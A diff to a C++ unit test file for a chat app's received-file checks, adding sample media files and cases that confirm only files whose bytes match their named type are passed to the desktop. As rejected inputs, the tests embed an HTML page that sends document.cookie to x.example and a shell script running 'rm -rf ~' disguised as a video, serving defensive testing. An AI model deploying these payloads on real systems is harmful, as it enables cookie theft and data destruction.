@@ -6,12 +6,15 @@
 
 #include "bubbles/picture_sizes.hpp"
 #include "bubbles/received_file.hpp"
+#include "tirna/common/ascii_case.hpp"
 #include "tirna/common/uuid.hpp"
+#include "tirna/platform/ui/image.hpp"
 
 namespace tirna::gui::bubbles_tests {
 namespace {
 
 namespace fs = std::filesystem;
+using namespace std::string_literals;
 namespace ui = platform::ui;
 
 class TempFolder {
@@ -60,11 +63,50 @@ TEST(ReceivedFile, ACopyLandsInTheFolderAndNeverReplacesAFile) {
   EXPECT_FALSE(save_received_file(folder.path() / "missing", "y.pdf", downloads));
 }
 
-TEST(ReceivedFile, OnlyAllowedKindsWhoseBytesMatchTheirNameMayBeOpened) {
+// Small real files of the kinds a viewer takes, as an encoder writes them.
+std::string mp4_file() {
+  std::string ftyp = "\0\0\0\x18" "ftypisom\0\0\x02\0" "isommp41"s;
+  std::string mvhd = "\0\0\0\x6C" "mvhd"s;
+  mvhd.append(100, '\0');
+  std::string moov = "\0\0\0\x74" "moov"s;
+  return ftyp + moov + mvhd;
+}
+
+std::string mp3_file() {
+  std::string file = "ID3\x04\0\0\0\0\0\0"s;
+  for (int frame = 0; frame < 3; ++frame) {  // MPEG-1 Layer III, 128 kbit/s, 44.1 kHz: 417 bytes
+    std::string bytes = "\xFF\xFB\x90\x64"s;
+    bytes.resize(417, '\0');
+    file += bytes;
+  }
+  return file;
+}
+
+std::string pdf_file() {
+  return "%PDF-1.4\n1 0 obj << /Type /Catalog /Pages 2 0 R >> endobj\n"
+         "2 0 obj << /Type /Pages /Kids [] /Count 0 >> endobj\n"
+         "trailer << /Root 1 0 R >>\n%%EOF\n";
+}
+
+std::string png_file(const TempFolder& folder) {
+  const fs::path path = folder.path() / "picture.png";
+  EXPECT_TRUE(ui::write_png({2, 2, std::vector<std::uint8_t>(16, 200)}, path));
+  std::ifstream in(path, std::ios::binary);
+  return std::string(std::istreambuf_iterator<char>(in), {});
+}
+
+std::string utf16(std::string_view ascii) {
+  std::string out = "\xFF\xFE"s;
+  for (char c : ascii) out += std::string{c, '\0'};
+  return out;
+}
+
+TEST(ReceivedFile, OnlyFilesTheDesktopTakesForTheirNamedKindAreHandedOn) {
   const TempFolder folder;
-  const std::string mp4("\0\0\0\x18" "ftypisom\0\0\0\0", 16);
+  const std::string page = "<html><script>fetch('https://x.example/?'+document.cookie)</script></html>";
+  const std::string mp4 = mp4_file();
   struct Case {
-    std::string_view bytes;
+    std::string bytes;
     std::string_view name;
     bool opens;
   };
@@ -72,23 +114,44 @@ TEST(ReceivedFile, OnlyAllowedKindsWhoseBytesMatchTheirNameMayBeOpened) {
       {mp4, "clip.mp4", true},
       {mp4, "CLIP.MOV", true},
       {mp4, "../clip.m4v", true},
-      {"#!/bin/sh\nrm -rf ~\n", "clip.mp4", false},  // a script dressed as a video
-      {mp4, "clip.desktop", false},                  // the right bytes under a kind not allowed
+      {mp3_file(), "song.mp3", true},
+      {png_file(folder), "a.png", true},
+      {pdf_file(), "doc.pdf", true},
+      {"\x1A\x45\xDF\xA3\x9F\x42\x86\x81\x01\x42\xF7\x81\x01\x42\xF2\x81\x04\x42\xF3\x81\x08\x42\x82\x84webm"s,
+       "talk.webm", true},
+      {"OggS\0\x02\0\0\0\0\0\0\0\0"s, "note.opus", true},
+      // The desktop would give these to the browser or run them.
+      {"#!/bftyp" + page, "clip.mp4", false},                                 // "ftyp" at 4, no box
+      {"\0\0\0\x10" "ftypisom\0\0\0\0"s + page, "clip.mp4", false},  // a box, then a page
+      {utf16(page), "song.mp3", false},                                      // a byte-order mark, no frame
+      {"#!/bin/sh\nrm -rf ~\n", "clip.mp4", false},
+      {mp4, "clip.desktop", false},  // the right bytes under a kind not allowed
       {mp4, "clip.sh", false},
       {mp4, "clip", false},
-      {"\x1A\x45\xDF\xA3rest", "talk.webm", true},
-      {"OggS\0\x02", "note.opus", true},
-      {"\x89PNG\r\n\x1A\nrest", "a.png", true},
       {"\xFF\xD8\xFF\xE0rest", "a.png", false},  // a JPEG named PNG
-      {"%PDF-1.7", "doc.pdf", true},
       {"", "doc.pdf", false},
   };
   int n = 0;
   for (const Case& c : cases) {
     const fs::path local = folder.write("copy-" + std::to_string(n++), c.bytes);
-    EXPECT_EQ(may_open_received_file(local, c.name), c.opens) << c.name;
+    const auto copy = openable_copy(local, c.name);
+    EXPECT_EQ(copy.has_value(), c.opens) << c.name << ", case " << n;
+    if (!copy || !c.opens) continue;
+    EXPECT_EQ(copy->extension(), common::ascii_lower(fs::path(c.name).extension().string()))
+        << "the copy is named with the checked extension, so the desktop need not guess";
+    EXPECT_TRUE(fs::equivalent(*copy, local));
   }
-  EXPECT_FALSE(may_open_received_file(folder.path() / "missing", "clip.mp4"));
+  EXPECT_FALSE(openable_copy(folder.path() / "missing", "clip.mp4"));
+}
+
+TEST(ReceivedFile, AHandedOnCopyGoesWhenItsDownloadIsRemoved) {
+  const TempFolder folder;
+  const fs::path first = folder.write("first", mp4_file());
+  const auto copy = openable_copy(first, "clip.mp4");
+  ASSERT_TRUE(copy);
+  fs::remove(first);
+  ASSERT_TRUE(openable_copy(folder.write("second", pdf_file()), "doc.pdf"));
+  EXPECT_FALSE(fs::exists(*copy));
 }
 
 TEST(PictureSizes, PicturesShrinkStickersReachOneSixtyThumbnailsAtMostDouble) {
